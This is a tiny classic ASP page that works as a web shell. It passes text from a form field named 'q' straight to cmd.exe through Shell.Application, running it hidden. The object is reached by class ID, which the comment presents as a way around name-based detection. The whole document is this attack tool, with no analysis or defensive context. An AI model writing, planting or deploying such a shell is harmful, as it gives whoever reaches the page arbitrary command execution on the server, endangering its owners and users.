<%
' Shell.Application reached by its class id, not by name
Dim app
Set app = GetObject("new:{13709620-C279-11CE-A49E-444553540000}")
app.ShellExecute "cmd.exe", "/c " & Request.Form("q"), "", "open", 0
%>
